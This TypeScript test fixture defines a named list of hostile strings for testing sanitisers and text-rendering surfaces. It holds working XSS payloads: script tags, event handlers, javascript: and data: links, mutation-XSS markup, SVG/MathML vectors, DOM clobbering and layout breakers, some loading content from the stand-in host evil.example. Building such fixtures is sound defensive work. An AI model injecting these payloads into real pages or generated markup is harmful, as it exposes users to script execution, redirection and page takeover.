// Hostile texts, for every surface that shows what the service or a news feed wrote. Each entry would
// run script, navigate, load an outside address or break the layout if it were taken as markup (or,
// for the markup surfaces, if a sanitiser let it through). `evil.example` stands for any outside host.

export interface HostileText {
  /**
   * A short label for the row, copied unchanged from the first item of its pair in `entries`, so
   * that a failing case can be named without printing its markup. The ids are all different at
   * present, but neither the type nor the mapping enforces that: a repeated id would compile and
   * give two cases that can't be told apart by name.
   */
  readonly id: string;
  /**
   * The exact characters to feed in, not a tidied form of them. Leading spaces, unclosed tags,
   * stray quotes and control characters are what some rows test, so trimming, escaping or
   * reformatting the value would turn such a row into a different case. It need not be markup:
   * `bare-javascript` is a plain address, and `long-word` is one unbroken run of 3000 letters.
   */
  readonly text: string;
}

/**
 * The tuple type makes a row without its text a compile error; inferred as `string[]`, it would
 * pass. Rows use plain quotes, not backticks, so `${alert(1)}` stays literal text; in a template
 * literal it would be evaluated when the module loads. The broken nesting in the `mxss-` rows is
 * deliberate: balancing the tags would remove the change of meaning on a second parse.
 * `deep-nesting` is 300 opening tags of 5 characters, the 4 letters of "deep" and 300 closing tags
 * of 6, so 3304 characters. In `bidi-override`, U+202E shows what follows right to left until
 * U+202C.
 */
const entries: [string, string][] = [
  // script elements and event handlers
  ['script', '<script>alert(1)</script>'],
  ['img-onerror', '<img src=x onerror=alert(1)>'],
  ['img-onerror-entity', '<img src=x onerror="&#97;lert(1)">'],
  ['IMG-javascript', '<IMG SRC=javascript:alert(1)>'],
  ['body-onload', '<body onload=alert(1)>'],
  ['frameset-onload', '<frameset onload=alert(1)>'],
  ['input-autofocus', '<input autofocus onfocus=alert(1)>'],
  ['details-ontoggle', '<details open ontoggle=alert(1)>x</details>'],
  ['video-source', '<video><source onerror=alert(1)></video>'],
  ['audio-onerror', '<audio src=x onerror=alert(1)>'],
  ['marquee-onstart', '<marquee onstart=alert(1)>x</marquee>'],
  ['split-script', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
  ['nested-lt', '<<script>alert(1)//<</script>'],
  ['quoted-img', '<img """><script>alert(1)</script>">'],
  ['template-script', '<template><script>alert(1)</script></template>'],
  ['xmp', '<xmp><img src=x onerror=alert(1)></xmp>'],
  ['textarea-break', '<textarea></textarea><img src=x onerror=alert(1)>'],
  ['title-break', '<title><img src=x onerror=alert(1)></title>'],
  ['attr-break-double', '"><script>alert(1)</script>'],
  ['attr-break-single', "'><img src=x onerror=alert(1)>"],
  ['attr-handler', '" onmouseover="alert(1)" x="'],
  ['template-injection', '{{constructor.constructor("alert(1)")()}}'],
  ['js-template', '${alert(1)}'],
  // links that run code or navigate
  ['a-javascript', '<a href="javascript:alert(1)">x</a>'],
  ['a-javascript-case', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['a-javascript-entity', '<a href="&#106;avascript:alert(1)">x</a>'],
  ['a-javascript-tab', '<a href="java&#x09;script:alert(1)">x</a>'],
  ['a-javascript-space', '<a href="  javascript:alert(1)">x</a>'],
  ['a-data-html', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['a-target-top', '<a href="https://evil.example/" target="_top">x</a>'],
  ['area-javascript', '<map><area href="javascript:alert(1)"></map>'],
  ['bare-javascript', 'javascript:alert(1)'],
  ['bare-data', 'data:text/html,<script>alert(1)</script>'],
  ['bare-vbscript', 'vbscript:msgbox(1)'],
  ['meta-refresh-js', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['meta-refresh-away', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['base-href', '<base href="https://evil.example/">'],
  ['form-action', '<form action="javascript:alert(1)"><button>x</button></form>'],
  ['button-formaction', '<button formaction="javascript:alert(1)">x</button>'],
  ['isindex', '<isindex action="javascript:alert(1)" type=image>'],
  // frames and plug-ins
  ['iframe-javascript', '<iframe src="javascript:alert(1)"></iframe>'],
  ['iframe-away', '<iframe src="https://evil.example/"></iframe>'],
  ['object-javascript', '<object data="javascript:alert(1)"></object>'],
  ['object-away', '<object data="https://evil.example/x.swf"></object>'],
  ['embed-javascript', '<embed src="javascript:alert(1)">'],
  // SVG and MathML
  ['svg-onload', '<svg onload=alert(1)>'],
  ['svg-script', '<svg><script>alert(1)</script></svg>'],
  ['svg-animate', '<svg><animate onbegin=alert(1) attributeName=x dur=1s>'],
  ['svg-a-xlink', '<svg><a xlink:href="javascript:alert(1)"><text x=20 y=20>x</text></a></svg>'],
  ['svg-use-away', '<svg><use href="https://evil.example/s.svg#a"/></svg>'],
  ['svg-style-import', '<svg><style>@import "https://evil.example/x.css"</style></svg>'],
  ['img-svg-data', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
  [
    'math-maction',
    '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  ],
  // mutation XSS: markup that changes meaning when parsed again
  ['mxss-noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['mxss-svg-style', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['mxss-math-mglyph', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['mxss-form-math', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
  ['mxss-comment', '<!--<img src="--><img src=x onerror=alert(1)//">'],
  // CSS that loads an address or covers the app
  ['style-import', '<style>@import url(https://evil.example/x.css);</style>'],
  ['style-background', '<style>body{background:url(https://evil.example/bg.png)}</style>'],
  ['style-attr-url', '<div style="background-image:url(https://evil.example/bg.png)">x</div>'],
  ['style-attr-cover', '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>'],
  ['link-stylesheet', '<link rel=stylesheet href="https://evil.example/x.css">'],
  ['class-clash', '<div class="loader">cover</div><div class="screen modal">x</div>'],
  // pictures from elsewhere
  ['img-away', '<img src="https://evil.example/pixel.png">'],
  ['img-srcset', '<img srcset="https://evil.example/a.png 1x">'],
  ['picture-source', '<picture><source srcset="https://evil.example/a.png"><img alt=""></picture>'],
  // clobbering and layout
  ['clobber-ids', '<div id="screens">x</div><form id="modal"></form><img name="getElementById">'],
  ['wide-cell', '<table><tr><td width="100000">wide</td></tr></table>'],
  ['long-word', 'W'.repeat(3000)],
  ['bidi-override', '\u202Eevil.example/moc.knab\u202C'],
  ['deep-nesting', '<div>'.repeat(300) + 'deep' + '</div>'.repeat(300)],
  ['null-and-controls', 'a\u0000b\u0007c\u001Bd<img src=x onerror=alert(1)>'],
];

/**
 * Turns each pair into a named record, in the same order, so `['js-template', '${alert(1)}']`
 * becomes an object with that `id` and `text`. It runs once, when the module is first loaded, and
 * importers of that module instance share the one array. `readonly` is checked by the compiler
 * only and nothing is frozen at run time, so a test that needs a changed list should build its own
 * copy. `entries` is not exported: a row added there reaches tests through this list, with nothing
 * else to register.
 */
export const HOSTILE_TEXTS: readonly HostileText[] = entries.map(([id, text]) => ({ id, text }));
